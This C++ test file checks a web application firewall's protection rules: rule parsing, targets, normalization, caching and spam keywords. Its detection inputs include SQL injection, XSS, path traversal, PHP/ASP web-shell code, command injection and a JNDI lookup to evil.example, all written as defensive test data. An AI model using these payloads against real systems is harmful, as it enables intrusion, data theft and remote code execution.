// The protection rules: the rule-file reader, the compiled set, and the
// rules the package ships, loaded as an installed engine loads them.  This
// file is compiled as UTF-8 (see the CMake file).
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "engine/core/engine.h"
#include "engine/core/pattern_set.h"
#include "engine/protect/protection.h"
#include "engine/protect/rules.h"
#include "platform/code_page.h"
#include "platform/ini_file.h"
#include "tests/support/fake_env.h"
#include "tests/support/temp_dir.h"

namespace varnguard::protect {
namespace {

using ::testing::HasSubstr;

// The byte-order mark, the ';' and '#' comment lines and the blank line are all skipped, yet line
// numbers still count them, so sqli-1 is "t.txt:4". "bad line" lacks a field and is reported by
// its line. An unknown target drops its rule with a problem, while "all" is accepted. klass() is
// the id up to the '-'.
TEST(RuleFileTest, ReadsRulesAndNamesBadLines) {
  std::vector<Rule> rules;
  std::vector<std::string> problems;
  ParseRules(
      "\xEF\xBB\xBF; comment\n# comment\n\nsqli-1 args,cookies union\\s+select\n"
      "bad line\nx-2 nowhere abc\nxss-3 all <script\n",
      "t.txt", &rules, &problems);
  ASSERT_EQ(rules.size(), 2u);
  EXPECT_EQ(rules[0].id, "sqli-1");
  EXPECT_EQ(rules[0].klass(), "sqli");
  EXPECT_EQ(rules[0].targets, unsigned{kTargetArgs | kTargetCookies});
  EXPECT_EQ(rules[0].source, "t.txt:4");
  EXPECT_EQ(rules[1].expression, "<script");
  ASSERT_EQ(problems.size(), 2u);
  EXPECT_THAT(problems[0], HasSubstr("t.txt:5"));
  EXPECT_THAT(problems[1], HasSubstr("unknown target \"nowhere\""));
}

// Both problems come from Build: the "(unclosed" expression fails to compile, and the second a-2
// is a repeated id. Switching off "A-3" matches a-3 regardless of case and is not a problem. The
// lone a-2 finds "EVIL" after normalization lower-cases it, and the excerpt holds the normalized
// value.
TEST(RuleSetTest, LeavesOutBadRulesRepeatedIdsAndSwitchedOffOnes) {
  std::vector<Rule> rules;
  std::vector<std::string> problems;
  ParseRules("a-1 args (unclosed\na-2 args evil\na-2 args twice\na-3 args other\n", "t.txt", &rules,
             &problems);
  const auto set = RuleSet::Build(rules, {"A-3"}, &problems);
  ASSERT_EQ(set->rule_count(), 1u);
  EXPECT_EQ(set->rules()[0].id, "a-2");
  EXPECT_EQ(problems.size(), 2u);
  bool failed = false;
  const Inputs inputs = {{Where::kQueryArg, "args.q", "an EVIL plan"},
                         {Where::kQueryArg, "args.r", "other"}};
  const auto finding = set->Inspect(inputs, &failed);
  ASSERT_TRUE(finding);
  EXPECT_EQ(finding->rule_id, "a-2");
  EXPECT_EQ(finding->location, "args.q");
  EXPECT_EQ(finding->excerpt, "an evil plan");
  EXPECT_FALSE(failed);
}

// Each target reads only certain places. ua covers the user-agent header but no other header. path
// covers only kPath. text covers form fields, read in the spam form, but not query arguments.
// shell reads the shell form of cookies. files covers file data and filename covers file names.
// Matching ignores case, as ".PHP" shows.
TEST(RuleSetTest, TargetsDecideWhereARuleLooks) {
  std::vector<Rule> rules;
  std::vector<std::string> problems;
  ParseRules(
      "u-1 ua badbot\np-1 path /secret\nt-1 text 代开发票\ns-1 shell \\bwhoami\\b\n"
      "f-1 files <\\?php\nn-1 filename \\.php$\n",
      "t.txt", &rules, &problems);
  const auto set = RuleSet::Build(rules, {}, &problems);
  ASSERT_TRUE(problems.empty());
  const struct {
    Input input;
    const char* rule;  // nullptr: nothing found
  } cases[] = {
      {{Where::kUserAgent, "header.user-agent", "BadBot/1.0"}, "u-1"},
      {{Where::kHeader, "header.referer", "badbot"}, nullptr},
      {{Where::kPath, "path", "/Secret/x"}, "p-1"},
      {{Where::kQueryArg, "args.p", "/secret"}, nullptr},
      {{Where::kFormArg, "form.msg", "代-开-發-票"}, "t-1"},
      {{Where::kQueryArg, "args.q", "代-开-發-票"}, nullptr},
      {{Where::kCookie, "cookie.c", "who'am'i"}, "s-1"},
      {{Where::kFileData, "file.f", "GIF89a<?PHP"}, "f-1"},
      {{Where::kFileName, "file.f", "shell.PHP"}, "n-1"},
  };
  for (const auto& c : cases) {
    bool failed = false;
    const auto finding = set->Inspect({c.input}, &failed);
    if (c.rule == nullptr) {
      // gtest streams the message only when the expectation fails, so rule_id is read only when a
      // finding exists.
      EXPECT_FALSE(finding) << c.input.value << " found by " << finding->rule_id;
    } else {
      ASSERT_TRUE(finding) << c.input.value;
      EXPECT_EQ(finding->rule_id, c.rule);
    }
  }
}

// A value without shell tricks is one text in its normal and its shell
// form: the rule of its place in the normal form is named first, a shell
// rule next, and a rule of another place never.
TEST(RuleSetTest, NormalAndShellRulesOnOneText) {
  // The cases show that rules of the args target also cover form fields. They also show that
  // neither args nor shell rules read argument names.
  std::vector<Rule> rules;
  std::vector<std::string> problems;
  ParseRules(
      "a-1 args \\bwhoami\\b\np-1 path /secret\ns-1 shell \\bwhoami\\b\ns-2 shell /etc/passwd\n",
      "t.txt", &rules, &problems);
  const auto set = RuleSet::Build(rules, {}, &problems);
  ASSERT_TRUE(problems.empty());
  const struct {
    Inputs inputs;
    const char* rule;  // nullptr: nothing found
    const char* location;
  } cases[] = {
      {{{Where::kQueryArg, "args.q", "WhoAmI"}}, "a-1", "args.q"},
      {{{Where::kCookie, "cookie.c", "whoami"}}, "s-1", "cookie.c"},
      {{{Where::kCookie, "cookie.c", "who'ami"}}, "s-1", "cookie.c"},
      {{{Where::kQueryArg, "args.q", "/secret"}}, nullptr, nullptr},
      {{{Where::kArgName, "args.whoami", "whoami"}}, nullptr, nullptr},
      {{{Where::kQueryArg, "args.a", "fine"}, {Where::kPath, "path", "/Secret"}}, "p-1", "path"},
      {{{Where::kQueryArg, "args.a", "/secret"}, {Where::kHeader, "header.x-a", "cat /etc/passwd"}},
       "s-2",
       "header.x-a"},
      {{{Where::kFormArg, "form.m", "cat /etc/passwd; whoami"}}, "a-1", "form.m"},
  };
  for (const auto& c : cases) {
    bool failed = false;
    const auto finding = set->Inspect(c.inputs, &failed);
    // failed must stay false for every case, because each pattern runs without error on these
    // values.
    EXPECT_FALSE(failed);
    if (c.rule == nullptr) {
      EXPECT_FALSE(finding) << c.inputs.back().value << " found by " << finding->rule_id;
    } else {
      ASSERT_TRUE(finding) << c.inputs.back().value;
      EXPECT_EQ(finding->rule_id, c.rule) << c.inputs.back().value;
      EXPECT_EQ(finding->location, c.location);
    }
  }
}

// The form value reaches the keyword only after three steps: Normalize decodes the entity,
// SpamForm maps the traditional character and drops the spaces. The finding's detail is the
// keyword as given to KeywordRules. "online-casino!" matches "OnlineCasino" because the spam form
// lower-cases it and drops the dash and the '!'. The same failed flag is reused for both
// inspections.
TEST(RuleSetTest, KeywordsAreFoundInTheSpamForm) {
  std::vector<std::string> problems;
  const auto set = RuleSet::Build(KeywordRules({"赌博", "OnlineCasino", "x"}), {}, &problems);
  EXPECT_EQ(set->rule_count(), 2u);  // a one-letter keyword is left out
  bool failed = false;
  const auto finding = set->Inspect({{Where::kFormArg, "form.m", "来 賭&#x535A; 吧"}}, &failed);
  ASSERT_TRUE(finding);
  EXPECT_EQ(finding->rule_id, "spam-keyword");
  EXPECT_EQ(finding->detail, "赌博");
  EXPECT_TRUE(set->Inspect({{Where::kFormArg, "form.m", "online-casino!"}}, &failed));
}

// The package's rule files, in an engine that loads them as installed.
class PackageProtectionTest : public ::testing::Test {
 protected:
  // The fixture copies every packaged file into a fresh root and creates the log folder before
  // loading. The later tests show that the block log and the rule cache are set up under log.
  PackageProtectionTest() {
    for (const auto& entry : std::filesystem::directory_iterator(VARNGUARD_PACKAGE_DIR)) {
      std::filesystem::copy_file(entry.path(), root_.path() / entry.path().filename());
    }
    std::filesystem::create_directories(root_ / "log");
    engine_.vgdLoadSettings();
  }

  // The rule that stops `input`, or "" when none does.
  std::string RuleFor(const Input& input) {
    // Inspect returns no finding when no rule matches; this helper reports that case as "".
    const auto finding = Inspect(engine_, {input});
    return finding ? finding->rule_id : "";
  }

  // The members are declared in this order, so root_ and env_ are built before engine_ is given
  // their path and pointer, and they outlive it.
  testing::TempDir root_;
  testing::FakeEnv env_;
  Engine engine_{root_.path(), &env_};
};

TEST_F(PackageProtectionTest, LoadsEveryRuleWithoutAProblem) {
  // The packaged settings switch protection and the block log on. The test treats any event titled
  // as a protection-rules report as a load problem, and converts its second text from the ANSI
  // code page so the message is readable.
  EXPECT_EQ(engine_.settings().protection, 1);
  EXPECT_EQ(engine_.settings().blocklog, 1);
  ASSERT_NE(engine_.protection_rules(), nullptr);
  EXPECT_GT(engine_.protection_rules()->rule_count(), 150u);
  for (const auto& event : env_.events()) {
    EXPECT_NE(event.texts.at(0), "Varnguard - protection rules")
        << platform::AnsiToUtf8(event.texts.at(1));
  }
}

TEST_F(PackageProtectionTest, StopsAttacksOfEveryClass) {
  const struct {
    Where where;
    const char* value;
    const char* klass;
  } cases[] = {
      {Where::kQueryArg, "1' or '1'='1", "sqli"},
      {Where::kQueryArg, "1 UNION/**/SELECT user,pass FROM users", "sqli"},
      {Where::kCookie, "x';waitfor delay '0:0:5'--", "sqli"},
      {Where::kFormArg, "1 and extractvalue(1,concat(0x7e,version()))", "sqli"},
      {Where::kQueryArg, "name ORDER BY 12--", "sqli"},
      {Where::kQueryArg, "%3Cimg%20src%3Dx%20onerror%3Dalert(1)%3E", "xss"},
      {Where::kFormArg, "<a href=\"jav&#x09;ascript:alert(1)\">x</a>", "xss"},
      {Where::kHeader, "\"><svg/onload=confirm(1)>", "xss"},
      {Where::kQueryArg, "..%252f..%252f..%252fetc%252fpasswd", "trav"},
      {Where::kQueryArg, "%c0%ae%c0%ae/%c0%ae%c0%ae/windows/win.ini", "trav"},
      {Where::kQueryArg, "php://filter/convert.base64-encode/resource=index", "trav"},
      {Where::kPath, "/upload/shell.asp;.jpg", "trav"},
      {Where::kFormArg, "<?php @eval($_POST['c']);?>", "ws"},
      {Where::kFormArg, "$a='as'.'sert';$a($_POST[x]);", "ws"},
      {Where::kFileData, "GIF89a<?php system($_GET['c']); ?>", "ws"},
      {Where::kFileName, "avatar.php", "ws"},
      {Where::kFormArg, "<%eval request(\"pass\")%>", "ws"},
      {Where::kQueryArg, "127.0.0.1;whoami", "cmd"},
      {Where::kQueryArg, "a|w'h'o'am'i", "cmd"},
      {Where::kHeader, "${${lower:j}ndi:rmi://evil.example/a}", "cmd"},
      {Where::kHeader, "%{(#_memberAccess=@ognl.OgnlContext@DEFAULT_MEMBER_ACCESS)}", "cmd"},
      {Where::kQueryArg, "x\nid", "cmd"},
      {Where::kUserAgent, "sqlmap/1.7.2#stable (https://sqlmap.org)", "scan"},
      {Where::kPath, "/.git/config", "scan"},
      {Where::kPath, "/phpmyadmin/index.php", "scan"},
      {Where::kPath, "/www.zip", "scan"},
      {Where::kFormArg, "专业代.开.發.票，联系我", "spam"},
      {Where::kFormArg, "来玩在线赌&#x535A;", "spam"},
  };
  // The class is the rule id up to its first '-'. An empty id, meaning no finding, gives "" and
  // fails the case. Every input shares the location "test", since which rules read an input
  // depends on where, not on location.
  for (const auto& c : cases) {
    const std::string rule = RuleFor({c.where, "test", c.value});
    EXPECT_EQ(rule.substr(0, rule.find('-')), c.klass) << c.value << " -> " << rule;
  }
}

TEST_F(PackageProtectionTest, LetsOrdinaryInputsPass) {
  const struct {
    Where where;
    const char* value;
  } cases[] = {
      {Where::kQueryArg, "select the best union jack flag"},
      {Where::kQueryArg, "Tom's and Jerry's = friends"},
      {Where::kFormArg, "I'd like to order by Friday; update: it arrived."},
      {Where::kFormArg, "请开具发票，谢谢。我们在广州办理身份证。"},
      {Where::kFormArg, "<p>Use &lt;script&gt; tags carefully.</p>"},
      {Where::kFormArg,
       "<iframe width=\"560\" height=\"315\" src=\"https://www.youtube.com/embed/dQw4w9WgXcQ\" "
       "frameborder=\"0\" allowfullscreen></iframe>"},
      {Where::kFormArg, "if (a && b > 0) { console.log(\"ok\"); }"},
      {Where::kFormArg, "Good night; sleep well.\nmore details later..."},
      {Where::kQueryArg, "JavaScript: The Good Parts"},
      {Where::kCookie, "Hm_lvt_1234=1700000000,1700000100"},
      {Where::kUserAgent,
       "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) "
       "Chrome/120.0 Safari/537.36"},
      {Where::kHeader, "https://www.example.com/search?q=1+2&page=3"},
      {Where::kPath, "/api/v1/users/42/orders"},
      {Where::kPath, "/index.php/article/view/12"},
      {Where::kFileName, "photo.jpg"},
  };
  // Each ordinary value must pass with no rule at all in its place, so any false positive names
  // the text that tripped it.
  for (const auto& c : cases) {
    EXPECT_EQ(RuleFor({c.where, "test", c.value}), "") << c.value;
  }
}

// Only a GET for an existing static file is out of scope. A POST to that same file is in scope,
// and so are script files, paths absent from disk and the folder itself.
TEST_F(PackageProtectionTest, ScopeSkipsStaticFilesOnly) {
  testing::WriteFile(root_ / "www" / "logo.png", "png");
  testing::WriteFile(root_ / "www" / "page.php", "<?php");
  EXPECT_FALSE(InScope(engine_, "GET", (root_ / "www" / "logo.png").string()));
  EXPECT_TRUE(InScope(engine_, "POST", (root_ / "www" / "logo.png").string()));
  EXPECT_TRUE(InScope(engine_, "GET", (root_ / "www" / "page.php").string()));
  EXPECT_TRUE(InScope(engine_, "GET", (root_ / "www" / "api" / "users").string()));
  EXPECT_TRUE(InScope(engine_, "GET", (root_ / "www").string()));
}

// The fixture's load already filled the cache. loaded_from_cache is a process-wide count, so the
// test compares its value before and after. The second engine must load at least three sets from
// the cache, hold the same rule count, name the same rule for the attack, and still let ordinary
// text pass.
TEST_F(PackageProtectionTest, ASecondLoadTakesTheCompiledRulesFromTheCache) {
  EXPECT_EQ(engine_.settings().rulecache, "log/rulecache");
  EXPECT_FALSE(std::filesystem::is_empty(root_ / "log" / "rulecache"));
  const Input attack{Where::kQueryArg, "q", "1 UNION/**/SELECT user,pass FROM users"};
  const std::size_t loaded = PatternSet::loaded_from_cache();
  Engine again(root_.path(), &env_);
  again.vgdLoadSettings();
  EXPECT_GE(PatternSet::loaded_from_cache() - loaded, 3u) << "the rule slots and the lists";
  ASSERT_NE(again.protection_rules(), nullptr);
  EXPECT_EQ(again.protection_rules()->rule_count(), engine_.protection_rules()->rule_count());
  const auto first = Inspect(engine_, {attack});
  const auto second = Inspect(again, {attack});
  ASSERT_TRUE(first && second);
  EXPECT_EQ(second->rule_id, first->rule_id);
  EXPECT_FALSE(Inspect(again, {{Where::kQueryArg, "q", "an ordinary question"}}));
}

// A separate root keeps the fixture's cache out of the way. With check_only set before loading,
// the rules are compiled but no rulecache folder is written.
TEST_F(PackageProtectionTest, ACheckOfTheSettingsWritesNoCache) {
  testing::TempDir other;
  for (const auto& entry : std::filesystem::directory_iterator(VARNGUARD_PACKAGE_DIR)) {
    std::filesystem::copy_file(entry.path(), other.path() / entry.path().filename());
  }
  std::filesystem::create_directories(other / "log");
  Engine check(other.path(), &env_);
  check.set_check_only(true);
  check.vgdLoadSettings();
  ASSERT_NE(check.protection_rules(), nullptr);
  EXPECT_FALSE(std::filesystem::exists(other / "log" / "rulecache"));
}

// The rule file is present, but with no settings file the layer stays off. The block log is off
// too, and protectbody keeps its default of 1024 * 1024, which is 1048576 bytes. No rule set is
// built, so Inspect finds nothing even for "union".
TEST(ProtectionSwitchTest, AMissingKeyLeavesTheLayerOff) {
  testing::TempDir root;
  testing::FakeEnv env;
  std::filesystem::create_directories(root / "log");
  testing::WriteFile(root / "protect_sqli.txt", "sqli-1 all union\n");
  Engine engine(root.path(), &env);
  engine.vgdLoadSettings();
  EXPECT_EQ(engine.settings().protection, 0);
  EXPECT_EQ(engine.settings().blocklog, 0);
  EXPECT_EQ(engine.settings().protectbody, 1024 * 1024);
  EXPECT_EQ(engine.protection_rules(), nullptr);
  EXPECT_FALSE(Inspect(engine, {{Where::kQueryArg, "q", "union"}}));
}

}  // namespace
}  // namespace varnguard::protect
